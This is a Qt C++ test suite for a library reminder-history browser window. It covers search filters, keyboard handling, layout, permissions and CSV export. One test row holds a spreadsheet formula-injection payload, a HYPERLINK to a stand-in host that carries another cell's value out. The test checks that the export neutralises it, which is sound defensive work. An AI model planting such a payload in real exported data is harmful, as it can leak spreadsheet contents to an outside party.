/*
 * Exercises the history browser TFrmHistory against real SQLite history files, built per test by
 * the History helper from Record values dated relative to today. search() clicks the search button
 * and waits for searchFinished, whose first argument reports success, and names() reads the name
 * column of every record, sorted, so results are compared without regard to row order. Tests cover
 * date and keyword filtering, the detail box, keyboard handling in the result view and the date
 * pickers, layout at the designed size, CSV export with formula guarding, a failure that keeps the
 * previous result, and a search by a group member who cannot write to the history folder.
 */
#include "DatabaseFixture.h"
#include "DialogTestSupport.h"
#include "TestSupport.h"
#include "app/ReminderList.h"
#include "app/SendHistory.h"
#include "app/Settings.h"
#include "dialogs/HistoryFrm.h"

#include <QApplication>
#include <QDateEdit>
#include <QFileDialog>
#include <QScrollBar>
#include <QStyledItemDelegate>
#include <QTimer>
#include <QTreeView>
#include <QHeaderView>
#include <QLabel>
#include <QLineEdit>
#include <QPushButton>
#include <QSignalSpy>
#include <QTableView>
#include <QTemporaryDir>
#include <QTest>

#include <sys/stat.h>
#include <unistd.h>

using MessageBox::Kind;

namespace
{

// One history row as inserted into tb_SendHistory: sendDate goes to SendDate, name to PName,
// cardNo to CardNo, email to Email and loans to F200.
struct Record {
    QString sendDate;
    QString name;
    QString cardNo;
    QString email;
    QString loans;
};

// Formats the day dayOffset days from today, then a blank, then time; stamp(-1, "23:59:59") is the
// last second of yesterday, the boundary the range tests use.
QString stamp(int dayOffset, const QString &time)
{
    return QDate::currentDate().addDays(dayOffset).toString(QStringLiteral("yyyy-MM-dd")) + u' ' + time;
}

// A SQLite history file as the run leaves it, with the records given.
class History
{
public:
    // Points the "mssql" section at a SQLite file in its own temporary folder, with empty
    // database, user and password, then creates the schema and inserts the records. A failing
    // QVERIFY returns from the constructor early and leaves the file unwritten.
    explicit History(const QList<Record> &records)
    {
        m_file = QDir(m_dir.path()).filePath(QStringLiteral("history.db"));
        QVERIFY(WriteConfigString(m_dir.path(), QStringLiteral("mssql"), QStringLiteral("Driver"),
                                  QStringLiteral("sqlite")));
        DialogTest::writeScrambled(m_dir.path(), QStringLiteral("mssql"), QStringLiteral("DataSource"), m_file);
        for (const char16_t *key : {u"Database", u"UserID", u"Password"})
            DialogTest::writeScrambled(m_dir.path(), QStringLiteral("mssql"), QString::fromUtf16(key), QString());
        // The schema text is split at semicolons; pieces holding only blanks, such as what follows
        // the last semicolon, are dropped so no empty statement is run.
        QStringList statements = SqliteSendHistoryDdl().split(u';', Qt::SkipEmptyParts);
        statements.removeIf([](const QString &s) { return s.trimmed().isEmpty(); });
        for (const Record &r : records) {
            // Single quotes are doubled for the SQL literal, so O'Brien becomes 'O''Brien'.
            const auto quoted = [](QString text) { return u'\'' + text.replace(u'\'', QStringLiteral("''")) + u'\''; };
            statements.append(QStringLiteral("insert into tb_SendHistory(SendDate,PName,CardNo,Email,F200) values(") +
                              quoted(r.sendDate) + u',' + quoted(r.name) + u',' + quoted(r.cardNo) + u',' +
                              quoted(r.email) + u',' + quoted(r.loans) + u')');
        }
        DatabaseFixture::execSqlite(m_file, statements);
    }
    QString dir() const { return m_dir.path(); }

private:
    // Declared before m_file and owns the folder: the settings and the history file go with the
    // object.
    QTemporaryDir m_dir;
    QString m_file;
};

// Built once on first use, so the dates are fixed relative to the day of that first call. Today
// holds 张三 at 10:00 and O'Brien at midnight, yesterday holds 李四 at its last second, tomorrow holds
// 王五 at midnight. Index 2, O'Brien, is the only record with two loans and the one the detail and
// export tests read.
const QList<Record> &records()
{
    static const QList<Record> list = {
        {stamp(0, QStringLiteral("10:00:00")), QStringLiteral("张三"), QStringLiteral("C001"),
         QStringLiteral("zhang@example.org"), BuildLoanLine(u"<STL> 源码剖析", u"2024-03-01", u"2024-04-01")},
        {stamp(-1, QStringLiteral("23:59:59")), QStringLiteral("李四"), QStringLiteral("C002"),
         QStringLiteral("li@example.org"), BuildLoanLine(u"数据结构", u"2024-03-02", u"2024-04-02")},
        {stamp(0, QStringLiteral("00:00:00")), QStringLiteral("O'Brien"), QStringLiteral("C003"),
         QStringLiteral("ob@example.org"),
         BuildLoanLine(u"Dubliners", u"2024-03-03", u"2024-04-03") +
             BuildLoanLine(u"Ulysses & more", u"2024-03-04", u"2024-04-04")},
        {stamp(1, QStringLiteral("00:00:00")), QStringLiteral("王五"), QStringLiteral("C004"),
         QStringLiteral("wang@example.org"), BuildLoanLine(u"明天", u"2024-03-05", u"2024-04-05")},
    };
    return list;
}

// The spy is attached before the click so a search that finishes at once is still caught. Returns
// false when no signal comes within 20 seconds or when the signal reports failure.
bool search(TFrmHistory &w)
{
    QSignalSpy done(&w, &TFrmHistory::searchFinished);
    w.btnSearch->click();
    return done.wait(20000) && done.first().at(0).toBool();
}

// Column 1 holds the reader's name. Sorting by code unit puts O'Brien before 张三 before 李四, the
// order the expected lists are written in. With no result yet the list is empty.
QStringList names(const TFrmHistory &w)
{
    QStringList list;
    for (int r = 0; w.result() && r < w.result()->recordCount(); ++r)
        list.append(w.result()->recordTexts(r).value(1));
    list.sort();
    return list;
}

} // namespace

class TestHistoryFrm : public QObject
{
    Q_OBJECT

private slots:
    void searches_data()
    {
        // Columns: day offsets from today for start and end, the keyword, and the sorted names
        // expected.
        QTest::addColumn<int>("start");
        QTest::addColumn<int>("end");
        QTest::addColumn<QString>("keyword");
        QTest::addColumn<QStringList>("found");
        const QStringList today = {QStringLiteral("O'Brien"), QStringLiteral("张三")};
        // With both dates today, 李四 at yesterday's last second and 王五 at tomorrow's midnight fall
        // outside.
        QTest::newRow("empty keyword: all of today") << 0 << 0 << QString() << today;
        QTest::newRow("23:59:59 of the end day") << -1 << -1 << QString() << QStringList{QStringLiteral("李四")};
        // From yesterday to today: the end day keeps its own times but stops before tomorrow's
        // 00:00:00, so 王五 is left out.
        QTest::newRow("not 00:00:00 of the day after")
            << -1 << 0 << QString()
            << QStringList{QStringLiteral("O'Brien"), QStringLiteral("张三"), QStringLiteral("李四")};
        QTest::newRow("trimmed keyword") << -1 << 1 << QStringLiteral("  张三\t")
                                         << QStringList{QStringLiteral("张三")};
        QTest::newRow("card number") << -1 << 1 << QStringLiteral("C004") << QStringList{QStringLiteral("王五")};
        // C00_ matches no card literally; finding both of today's records, C001 and C003, shows
        // the underscore acting as a one-character wildcard.
        QTest::newRow("underscore wildcard") << 0 << 0 << QStringLiteral("C00_") << today;
        QTest::newRow("percent wildcard") << 0 << 0 << QStringLiteral("%") << today;
        QTest::newRow("apostrophe") << 0 << 0 << QStringLiteral("O'Brien") << QStringList{QStringLiteral("O'Brien")};
        QTest::newRow("start after end") << 1 << -1 << QString() << QStringList{};
        // Every address contains example.org, yet nothing is found: the e-mail column is not
        // searched.
        QTest::newRow("address only") << -1 << 1 << QStringLiteral("example.org") << QStringList{};
        QTest::newRow("title as seen, <>") << 0 << 0 << QStringLiteral("<STL>") << QStringList{QStringLiteral("张三")};
        QTest::newRow("title as seen, &")
            << 0 << 0 << QStringLiteral("Ulysses & more") << QStringList{QStringLiteral("O'Brien")};
        // The loan text is stored with its markup escaped, so both the title as seen, <STL>, and
        // the escaped form &lt;STL find 张三.
        QTest::newRow("title as stored") << 0 << 0 << QStringLiteral("&lt;STL") << QStringList{QStringLiteral("张三")};
    }

    void searches()
    {
        QFETCH(int, start);
        QFETCH(int, end);
        QFETCH(QString, keyword);
        QFETCH(QStringList, found);
        static const History h(records()); // one file for every row: each one only reads it
        BoxRecorder boxes;
        TFrmHistory w(h.dir());
        w.show();
        // A new window opens with both dates on today, before the test changes them.
        QCOMPARE(w.dtpStart->date(), QDate::currentDate());
        QCOMPARE(w.dtpEnd->date(), QDate::currentDate());
        w.dtpStart->setDate(QDate::currentDate().addDays(start));
        w.dtpEnd->setDate(QDate::currentDate().addDays(end));
        w.edKeyword->setText(keyword);
        QVERIFY2(search(w), qPrintable(boxes.texts().join(u'|')));
        // A successful search raises no box at all, even when it finds nothing.
        QVERIFY(boxes.boxes.isEmpty());
        QCOMPARE(names(w), found);
        QCOMPARE(w.lblRecordCount->text(), QString::number(found.size()));
    }

    void gridShowsTheResult()
    {
        History h(records());
        BoxRecorder boxes;
        TFrmHistory w(h.dir());
        QCOMPARE(w.windowTitle(), QStringLiteral("邮件催还历史记录"));
        w.show();
        // Focus starts in the keyword field.
        QCOMPARE(w.focusWidget(), w.edKeyword);
        QCOMPARE(w.lblRecordCount->text(), QStringLiteral("0"));
        // The default dates are today, so two records are found.
        QVERIFY(search(w));
        QCOMPARE(w.dg->model()->columnCount(), 5);
        // The five captions come from SendHistoryCaptions, split at commas, one per column, each
        // column 160 wide.
        const QStringList titles = QString::fromUtf16(SendHistoryCaptions).split(u',');
        for (int c = 0; c < 5; ++c) {
            QCOMPARE(w.dg->model()->headerData(c, Qt::Horizontal).toString(), titles.at(c));
            QCOMPARE(w.dg->columnWidth(c), 160);
        }
        QCOMPARE(w.dg->selectionBehavior(), QAbstractItemView::SelectRows);
        QCOMPARE(w.dg->editTriggers(), QAbstractItemView::NoEditTriggers);
        QVERIFY(w.dg->verticalHeader()->isVisible());
        QCOMPARE(w.lblRecordCount->palette().color(QPalette::WindowText), QColor(Qt::red));
        QVERIFY(w.lblRecordCount->font().bold());

        // Closing keeps the result; opening again resets the dates only.
        w.dtpStart->setDate(QDate(2020, 1, 1));
        // Hiding and showing again stands for closing and reopening: the start date goes back to
        // today while the two rows and the count stay.
        w.hide();
        w.show();
        QCOMPARE(w.dtpStart->date(), QDate::currentDate());
        QCOMPARE(w.lblRecordCount->text(), QStringLiteral("2"));
        QCOMPARE(w.dg->model()->rowCount(), 2);
    }

    // Enter in the keyword field before any run saved a record: nothing is created, and the window says there is
    // no history yet.
    void noHistoryYet()
    {
        QTemporaryDir dir;
        QVERIFY(
            WriteConfigString(dir.path(), QStringLiteral("mssql"), QStringLiteral("Driver"), QStringLiteral("sqlite")));
        // DataSource names a file that does not exist; the listing taken before the window opens
        // lets the test prove that searching creates neither it nor a journal.
        DialogTest::writeScrambled(dir.path(), QStringLiteral("mssql"), QStringLiteral("DataSource"),
                                   QStringLiteral("history.db"));
        const QStringList before = QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot);
        BoxRecorder boxes;
        TFrmHistory w(dir.path());
        w.show();
        QVERIFY(QTest::qWaitForWindowExposed(&w));
        w.edKeyword->setFocus();
        QSignalSpy done(&w, &TFrmHistory::searchFinished);
        // Return in the keyword field starts the search as the button does.
        QTest::keyClick(w.edKeyword, Qt::Key_Return);
        QVERIFY(done.wait(20000));
        // A missing file counts as a successful search with nothing found: a plain box says there
        // is no history yet, and the column captions are still set.
        QCOMPARE(done.first().at(0).toBool(), true);
        QCOMPARE(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot), before);
        QVERIFY2(boxes.single(Kind::Plain).contains(QStringLiteral("还没有发送历史")),
                 qPrintable(boxes.texts().join(u'|')));
        QCOMPARE(w.lblRecordCount->text(), QStringLiteral("0"));
        QCOMPARE(w.dg->model()->headerData(1, Qt::Horizontal).toString(), QStringLiteral("读者姓名"));
    }

    // A member of the history group who does not own the file searches what the service's user wrote, in a folder
    // the member cannot write to; the history settings hold only the file's name.
    void groupMemberSearchesTheServiceHistory()
    {
        TestSupport::ServiceAccounts accounts;
        QString why;
        // Needs the service and staff accounts; the test is skipped when they cannot be set up.
        if (!TestSupport::ensureServiceAccounts(&accounts, &why))
            QSKIP(qPrintable(why));
        QTemporaryDir dir;
        // 0755 on the temporary folder lets the other accounts pass through it.
        QCOMPARE(::chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
        const QString folder = QDir(dir.path()).filePath(QStringLiteral("history"));
        const QString state = QDir(dir.path()).filePath(QStringLiteral("state"));
        QVERIFY(QDir().mkdir(folder) && QDir().mkdir(state));
        // The history folder belongs to the service user and the history group; 02750 gives the
        // group read and search only, and the set-group-ID bit makes new files in it take the
        // history group.
        QCOMPARE(::chown(QFile::encodeName(folder).constData(), accounts.serviceUid, accounts.historyGid), 0);
        QCOMPARE(::chmod(QFile::encodeName(folder).constData(), 02750), 0);
        QCOMPARE(::chown(QFile::encodeName(state).constData(), accounts.serviceUid, accounts.serviceGid), 0);
        QVERIFY(
            WriteConfigString(dir.path(), QStringLiteral("mssql"), QStringLiteral("Driver"), QStringLiteral("sqlite")));
        DialogTest::writeScrambled(dir.path(), QStringLiteral("mssql"), QStringLiteral("DataSource"),
                                   folder + QStringLiteral("/history.db"));
        // Readable by all, so the staff account can load the settings.
        QCOMPARE(::chmod(QFile::encodeName(ConfigFilePath(dir.path())).constData(), 0644), 0);
        {
            // The service identity lasts only for this block; HistoryWriter records every sample
            // row as that user, with its unsaved-rows file in the service's state folder.
            TestSupport::ActAs service(accounts.serviceUid, accounts.serviceGid, {accounts.serviceGid});
            QVERIFY(service.ok());
            HistoryWriter writer(Settings(dir.path()), state + QStringLiteral("/unsaved-history.tsv"));
            QString error;
            for (const Record &r : records()) {
                const ReminderGrid::Row row = {r.name, r.cardNo, r.email, r.loans, QString(), QString()};
                QVERIFY2(writer.record(row, QDateTime::fromString(r.sendDate, QStringLiteral("yyyy-MM-dd hh:mm:ss")),
                                       &error) == SaveStatus::Saved,
                         qPrintable(error));
            }
        }
        // After writing, only the database file is in the folder, with no journal beside it; each
        // search below must leave this listing as it is.
        const QStringList files = QDir(folder).entryList(QDir::Files | QDir::Hidden);
        QCOMPARE(files, QStringList{QStringLiteral("history.db")});
        BoxRecorder boxes;
        TFrmHistory w(dir.path());
        w.show();
        // The first pass reads the file as written; the second switches it to WAL mode first.
        for (const bool wal : {false, true}) {
            if (wal) { // as a run killed before it ended leaves the file
                TestSupport::ActAs service(accounts.serviceUid, accounts.serviceGid, {accounts.serviceGid});
                DatabaseFixture::execSqlite(folder + QStringLiteral("/history.db"),
                                            {QStringLiteral("pragma journal_mode=WAL")});
            }
            // The staff account carries the history group as a supplementary group; euidaccess
            // returning non-zero proves it cannot write to the folder.
            TestSupport::ActAs staff(accounts.staffUid, accounts.staffGid, {accounts.staffGid, accounts.historyGid});
            QVERIFY(staff.ok());
            QVERIFY(::euidaccess(QFile::encodeName(folder).constData(), W_OK) != 0);
            QVERIFY2(search(w), qPrintable(boxes.texts().join(u'|')));
            QVERIFY2(boxes.boxes.isEmpty(), qPrintable(boxes.texts().join(u'|')));
            // The window's dates are today, so O'Brien and 张三 are found, and reading must have
            // created no side files in the folder.
            QCOMPARE(names(w), (QStringList{QStringLiteral("O'Brien"), QStringLiteral("张三")}));
            QCOMPARE(QDir(folder).entryList(QDir::Files | QDir::Hidden), files);
        }
    }

    // A search that fails reports the error and leaves the last result.
    void failureKeepsTheLastResult()
    {
        History h(records());
        BoxRecorder boxes;
        TFrmHistory w(h.dir());
        w.show();
        QVERIFY(search(w));
        // The model pointer is kept to prove that a failed search does not replace it.
        QAbstractItemModel *shown = w.dg->model();
        // Changing UserID in the settings makes the next search fail.
        QVERIFY(WriteConfigString(h.dir(), QStringLiteral("mssql"), QStringLiteral("UserID"), QStringLiteral("x")));
        QVERIFY(!search(w));
        // Exactly one box, an error; the previous two rows, the count and the enabled search
        // button remain.
        QCOMPARE(boxes.boxes.size(), 1);
        QCOMPARE(boxes.boxes.first().kind, Kind::Error);
        QCOMPARE(w.dg->model(), shown);
        QCOMPARE(w.lblRecordCount->text(), QStringLiteral("2"));
        QVERIFY(w.btnSearch->isEnabled());
    }

    void detailOnDoubleClick()
    {
        History h(records());
        BoxRecorder boxes;
        TFrmHistory w(h.dir());
        w.show();
        QVERIFY(QTest::qWaitForWindowExposed(&w));
        const QString title = MessageBox::applicationTitle();
        // Called directly with no search done: no box appears and the application title is
        // unchanged.
        w.dgDblClick(); // no search yet: nothing
        QVERIFY(boxes.boxes.isEmpty());
        QCOMPARE(MessageBox::applicationTitle(), title);

        w.edKeyword->setText(QStringLiteral("O'Brien"));
        QVERIFY(search(w));
        // A double click on the name cell of the single O'Brien row opens its details, and the
        // application title takes the box's caption.
        QTest::mouseDClick(w.dg->viewport(), Qt::LeftButton, {}, w.dg->visualRect(w.dg->model()->index(0, 1)).center());
        QCOMPARE(boxes.boxes.size(), 1);
        QCOMPARE(boxes.boxes.first().kind, Kind::Plain);
        QCOMPARE(boxes.boxes.first().caption, QStringLiteral("借阅详情"));
        QCOMPARE(MessageBox::applicationTitle(), QStringLiteral("借阅详情"));
        const Record &r = records().at(2);
        QCOMPARE(boxes.boxes.first().text, HistoryDetailText(r.sendDate, r.name, r.cardNo, r.email, r.loans));
        // In the box the two loans are separated by CR-LF, with the title shown unescaped.
        QVERIFY(boxes.boxes.first().text.contains(
            QStringLiteral("《Dubliners》 借书时间2024-03-03，最迟还书时间2024-04-03；\r\n《Ulysses & more》")));

        // A search that found nothing: the five labels with empty values.
        boxes.clear();
        w.edKeyword->setText(QStringLiteral("nobody"));
        QVERIFY(search(w));
        w.dgDblClick();
        QCOMPARE(boxes.single(Kind::Plain), HistoryDetailText({}, {}, {}, {}, {}));
    }

    // The grid does not trap the keyboard: every key that moves between controls leaves it; Enter on a row opens
    // its details, as a double click does, and does not search again.
    void gridKeys_data()
    {
        QTest::addColumn<int>("key");
        QTest::addColumn<int>("modifiers");
        QTest::addColumn<bool>("opens");
        QTest::newRow("Tab") << int(Qt::Key_Tab) << int(Qt::NoModifier) << false;
        QTest::newRow("Shift+Tab") << int(Qt::Key_Backtab) << int(Qt::ShiftModifier) << false;
        QTest::newRow("Ctrl+Tab") << int(Qt::Key_Tab) << int(Qt::ControlModifier) << false;
        QTest::newRow("Ctrl+Shift+Tab") << int(Qt::Key_Backtab) << int(Qt::ControlModifier | Qt::ShiftModifier)
                                        << false;
        QTest::newRow("F6") << int(Qt::Key_F6) << int(Qt::NoModifier) << false;
        QTest::newRow("Shift+F6") << int(Qt::Key_F6) << int(Qt::ShiftModifier) << false;
        QTest::newRow("Enter") << int(Qt::Key_Return) << int(Qt::NoModifier) << true;
    }
    void gridKeys()
    {
        QFETCH(int, key);
        QFETCH(int, modifiers);
        QFETCH(bool, opens);
        History h(records());
        BoxRecorder boxes;
        TFrmHistory w(h.dir());
        w.show();
        QVERIFY(QTest::qWaitForWindowActive(&w));
        w.edKeyword->setText(QStringLiteral("O'Brien"));
        QVERIFY(search(w));
        // Focus and a current cell on the name column of the single row before the key press.
        w.dg->setFocus();
        w.dg->setCurrentIndex(w.dg->model()->index(0, 1));
        QVERIFY(w.dg->hasFocus());
        QSignalSpy searched(&w, &TFrmHistory::searchFinished);
        QTest::keyClick(w.dg, Qt::Key(key), Qt::KeyboardModifiers(modifiers));
        // Every key that moves between controls must take focus off the view; only Enter keeps it,
        // opening the row's details.
        QCOMPARE(w.dg->hasFocus(), opens);
        if (opens) {
            const Record &r = records().at(2);
            QCOMPARE(boxes.single(Kind::Plain), HistoryDetailText(r.sendDate, r.name, r.cardNo, r.email, r.loans));
        } else {
            QVERIFY(boxes.boxes.isEmpty());
        }
        // No key may start a search: none is running and searchFinished never fired.
        QVERIFY(!w.isSearching());
        QVERIFY(searched.isEmpty());
    }

    // The keyword field has room for a book title at the window's designed size.
    // Each date picker is one Tab stop: Tab goes from the first day to the last, then to the keyword; the parts of a
    // date are reached by the arrow keys and by typing.
    void datePickers_oneTabStopEach()
    {
        History history(records());
        TFrmHistory w(history.dir());
        w.show();
        QVERIFY(QTest::qWaitForWindowActive(&w));
        w.dtpStart->setFocus();
        // Focus arrives through the event loop, so QTRY_VERIFY waits for it.
        QTRY_VERIFY(w.dtpStart->hasFocus());
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
        QCOMPARE(QApplication::focusWidget(), w.dtpEnd);
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
        QCOMPARE(QApplication::focusWidget(), w.edKeyword);
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Backtab, Qt::ShiftModifier);
        QCOMPARE(QApplication::focusWidget(), w.dtpEnd);
        // Typed in, a section at a time: the year, then the month after Right.
        w.dtpEnd->setDate(QDate(2024, 3, 15));
        // Up on the year section adds one to the year and keeps month and day.
        w.dtpEnd->setCurrentSection(QDateTimeEdit::YearSection);
        QTest::keyClick(w.dtpEnd, Qt::Key_Up);
        QCOMPARE(w.dtpEnd->date(), QDate(2025, 3, 15));
        // Right is pressed at most six times to reach the month section; Up then adds one month.
        for (int i = 0; i < 6 && w.dtpEnd->currentSection() != QDateTimeEdit::MonthSection; ++i)
            QTest::keyClick(w.dtpEnd, Qt::Key_Right);
        QCOMPARE(w.dtpEnd->currentSection(), QDateTimeEdit::MonthSection);
        QTest::keyClick(w.dtpEnd, Qt::Key_Up);
        QCOMPARE(w.dtpEnd->date(), QDate(2025, 4, 15));
    }

    // A new search starts at its first row; Ctrl+End and Ctrl+Home go to the last and the first. The 借阅详情
    // column reads as the detail box does and, maximised, takes the width the window has.
    void gridFromTheTop_readableLoans_wideLastColumn()
    {
        QList<Record> many;
        // 150 records, all today, with card numbers D000 to D149 padded to three digits, enough to
        // need scrolling.
        for (int i = 0; i < 150; ++i)
            many.append({stamp(0, QStringLiteral("10:00:00")), QStringLiteral("读者%1").arg(i),
                         QStringLiteral("D%1").arg(i, 3, 10, QLatin1Char('0')), QStringLiteral("r@example.org"),
                         BuildLoanLine(u"<STL> 源码剖析", u"2024-03-01", u"2024-04-01")});
        History history(many);
        TFrmHistory w(history.dir());
        w.show();
        QVERIFY(QTest::qWaitForWindowActive(&w));
        QVERIFY(search(w));
        w.dg->setFocus();
        // Ctrl+End reaches row 149 and scrolls well down; the following search must start again at
        // the top with row 0 current.
        QTest::keyClick(w.dg, Qt::Key_End, Qt::ControlModifier);
        QCOMPARE(w.dg->currentIndex().row(), 149);
        QVERIFY(w.dg->verticalScrollBar()->value() > 50);
        QVERIFY(search(w));
        QCOMPARE(w.dg->verticalScrollBar()->value(), 0);
        QCOMPARE(w.dg->currentIndex().row(), 0);
        w.dg->setFocus();
        QTest::keyClick(w.dg, Qt::Key_End, Qt::ControlModifier);
        // Ctrl+Home returns to the first row, scrolls to the top and selects that row.
        QTest::keyClick(w.dg, Qt::Key_Home, Qt::ControlModifier);
        QCOMPARE(w.dg->verticalScrollBar()->value(), 0);
        QCOMPARE(w.dg->selectionModel()->selectedRows().value(0).row(), 0);

        const QModelIndex cell = w.dg->model()->index(0, 4);
        // The model keeps markup in column 4, but the delegate, the column's own or else the
        // view's, turns it into plain text in the detail box's wording.
        QVERIFY(cell.data().toString().contains(QStringLiteral("<span style=")));
        QAbstractItemDelegate *delegate = w.dg->itemDelegateForColumn(4);
        auto *styled = qobject_cast<QStyledItemDelegate *>(delegate ? delegate : w.dg->itemDelegate());
        QCOMPARE(styled->displayText(cell.data(), QLocale()),
                 QStringLiteral("《<STL> 源码剖析》 借书时间2024-03-01，最迟还书时间2024-04-01；"));

        // At the designed size every column is 160 wide; at 1600 by 900 the last column reaches
        // the viewport's right edge and grows past 600.
        QCOMPARE(w.dg->columnWidth(4), 160);
        w.resize(1600, 900);
        QTRY_COMPARE(w.width(), 1600);
        QTRY_COMPARE(w.dg->columnViewportPosition(4) + w.dg->columnWidth(4), w.dg->viewport()->width());
        QVERIFY(w.dg->columnWidth(4) > 600);
    }

    // The export's file chooser is Qt's, in Chinese: a folder's kind reads 文件夹, not "Folder".
    void fileChooser_inChinese()
    {
        History history(records());
        QDir(history.dir()).mkdir(QStringLiteral("subfolder"));
        TFrmHistory w(history.dir());
        w.show();
        QVERIFY(search(w));
        QStringList kinds;
        // The zero-delay timer fires inside the chooser's modal loop once btnExport opens it;
        // without an active QFileDialog the lambda returns, the list stays empty and the
        // comparison fails.
        QTimer::singleShot(0, this, [&] {
            auto *chooser = qobject_cast<QFileDialog *>(QApplication::activeModalWidget());
            if (!chooser)
                return;
            chooser->setDirectory(history.dir());
            // The detail view shows the kind in column 2 of the tree view's model.
            chooser->setViewMode(QFileDialog::Detail);
            auto *view = chooser->findChild<QTreeView *>();
            QAbstractItemModel *model = view ? view->model() : nullptr;
            const auto kindOfSubfolder = [&] {
                for (int r = 0; model && r < model->rowCount(view->rootIndex()); ++r) {
                    if (model->index(r, 0, view->rootIndex()).data().toString() == QLatin1String("subfolder"))
                        return model->index(r, 2, view->rootIndex()).data().toString();
                }
                return QString();
            };
            // The directory model fills in the background, so the test polls until subfolder is
            // listed, and records <not listed> if it never is.
            const bool listed = QTest::qWaitFor([&] { return !kindOfSubfolder().isEmpty(); });
            kinds.append(listed ? kindOfSubfolder() : QStringLiteral("<not listed>"));
            // Rejecting closes the chooser, so the click returns.
            chooser->reject();
        });
        w.btnExport->click();
        QCOMPARE(kinds, QStringList{QStringLiteral("文件夹")});
    }

    void keywordFieldHoldsATitle()
    {
        QTemporaryDir dir;
        // An empty folder is enough: the layout is checked without any history.
        TFrmHistory w(dir.path());
        w.show();
        QVERIFY(QTest::qWaitForWindowExposed(&w));
        // 694 by 448 is the designed size at which the keyword field must fit the sample title.
        QCOMPARE(w.size(), QSize(694, 448));
        QVERIFY2(w.edKeyword->width() >=
                     w.edKeyword->fontMetrics().horizontalAdvance(QStringLiteral("数据结构与算法分析第三版")),
                 qPrintable(QString::number(w.edKeyword->width())));
        for (const QLabel *label : w.findChildren<QLabel *>()) // no caption cut short to make room
            QVERIFY2(label->width() >= label->sizeHint().width(), qPrintable(label->text()));
    }

    // The CSV file read back: UTF-8 with a byte-order mark, the titles, the records, quoting where needed.
    void csvFile()
    {
        History h(records());
        BoxRecorder boxes;
        TFrmHistory w(h.dir());
        w.show();
        // Export stays disabled until a search has produced a result.
        QVERIFY(!w.btnExport->isEnabled());
        w.edKeyword->setText(QStringLiteral("O'Brien"));
        QVERIFY(search(w));
        QVERIFY(w.btnExport->isEnabled());
        const QString path = QDir(h.dir()).filePath(QStringLiteral("out.csv"));
        QString error;
        QVERIFY2(w.exportCsv(path, &error), qPrintable(error));
        const QByteArray bytes = DialogTest::readAll(path);
        // EF BB BF is the UTF-8 byte-order mark; the text after it is compared.
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        const QString text = QString::fromUtf8(bytes.mid(3));
        const Record &r = records().at(2);
        // The loan details as the detail box shows them: no markup, one loan per line.
        QString loans = StripLoanLines(r.loans);
        QVERIFY(!loans.contains(u'<') && loans.contains(QStringLiteral("Ulysses & more")));
        // Double quotes inside the loans are doubled and the whole field is wrapped in quotes; the
        // other fields are written as they are.
        loans.replace(u'"', QStringLiteral("\"\""));
        // The header and the single O'Brien row, each ending in CR-LF.
        QCOMPARE(text, QStringLiteral("发送日期,读者姓名,图书证号,电子邮箱,借阅详情\r\n") + r.sendDate + u',' + r.name +
                           u',' + r.cardNo + u',' + r.email + QStringLiteral(",\"") + loans + QStringLiteral("\"\r\n"));

        // A folder that does not exist makes the export fail, and the error names the file.
        QVERIFY(!w.exportCsv(QDir(h.dir()).filePath(QStringLiteral("missing/out.csv")), &error));
        QVERIFY(error.contains(QStringLiteral("out.csv")));
    }

    // A cell a spreadsheet would run as a formula is written as text, with a leading apostrophe.
    void csvCellThatStartsAFormula_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("written");
        // Each row pairs a reader's name with how it must appear in the name column. A field
        // holding quotes, as here, or a carriage return is quoted with inner quotes doubled, and
        // the apostrophe goes inside the quotes.
        QTest::newRow("equals") << QStringLiteral("=HYPERLINK(\"http://x.example/?\"&C3;\"a\")")
                                << QStringLiteral("\"'=HYPERLINK(\"\"http://x.example/?\"\"&C3;\"\"a\"\")\"");
        QTest::newRow("plus") << QStringLiteral("+1+1") << QStringLiteral("'+1+1");
        QTest::newRow("minus") << QStringLiteral("-42") << QStringLiteral("'-42");
        QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QStringLiteral("'@SUM(A1)");
        QTest::newRow("tab") << QStringLiteral("\t=1") << QStringLiteral("'\t=1");
        QTest::newRow("carriage return") << QStringLiteral("\r=1") << QStringLiteral("\"'\r=1\"");
        // An = anywhere but the start is left alone; blanks, a zero-width space, a byte-order mark
        // or a full-width blank before the sign do not hide it, and the apostrophe goes before
        // them.
        QTest::newRow("inside only") << QStringLiteral("张=三") << QStringLiteral("张=三");
        QTest::newRow("after blanks") << QStringLiteral("  =1+1") << QStringLiteral("'  =1+1");
        QTest::newRow("after a zero-width space")
            << QStringLiteral("\u200b@SUM(A1)") << QStringLiteral("'\u200b@SUM(A1)");
        QTest::newRow("after a byte-order mark and a full-width blank")
            << QStringLiteral("\ufeff\u3000-2") << QStringLiteral("'\ufeff\u3000-2");
    }

    void csvCellThatStartsAFormula()
    {
        QFETCH(QString, name);
        QFETCH(QString, written);
        History h({{stamp(0, QStringLiteral("09:00:00")), name, QStringLiteral("C9"), QStringLiteral("c@example.org"),
                    BuildLoanLine(u"书", u"2024-03-01", u"2024-04-01")}});
        BoxRecorder boxes;
        TFrmHistory w(h.dir());
        w.show();
        QVERIFY(search(w));
        const QString path = QDir(h.dir()).filePath(QStringLiteral("out.csv"));
        QString error;
        QVERIFY2(w.exportCsv(path, &error), qPrintable(error));
        const QString text = QString::fromUtf8(DialogTest::readAll(path).mid(3));
        // Section 1 at CR-LF is the first data row after the header; only its start, up to the
        // card number, is checked.
        const QString row = text.section(QStringLiteral("\r\n"), 1);
        QVERIFY2(row.startsWith(stamp(0, QStringLiteral("09:00:00")) + u',' + written + QStringLiteral(",C9,")),
                 qPrintable(row));
    }
};

QTEST_MAIN(TestHistoryFrm)
#include "tst_gui_HistoryFrm.moc"
